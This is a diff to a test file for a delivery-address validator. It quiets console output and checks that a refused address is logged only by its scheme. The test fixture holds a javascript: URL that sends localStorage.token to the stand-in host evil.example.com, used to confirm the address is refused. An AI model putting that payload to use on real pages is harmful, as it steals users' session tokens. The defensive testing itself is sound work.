@@ -1,4 +1,4 @@
-import { consoleRecord } from '@test/consoleGuard';
+import { consoleRecord, quietConsole } from '@test/consoleGuard';
 
 import { checkDeliveryAddress, checkWebAddress, logRefusedAddress } from '../deliveryAddress';
 
@@ -64,12 +64,13 @@ describe('addresses the editor page hands over', () => {
   });
 
   it('logs a refused address by its scheme alone', () => {
+    quietConsole(/^delivery address refused, scheme: javascript$/);
     const secret = 'javascript:fetch("https://evil.example.com/?t="+localStorage.token)';
     const check = checkDeliveryAddress(secret);
     if (check.ok) throw new Error('should be refused');
     logRefusedAddress(check);
     const logged = consoleRecord().join('\n');
-    expect(logged).toContain('javascript');
+    expect(logged).toContain('delivery address refused, scheme: javascript');
     expect(logged).not.toContain('evil.example.com');
   });
 });
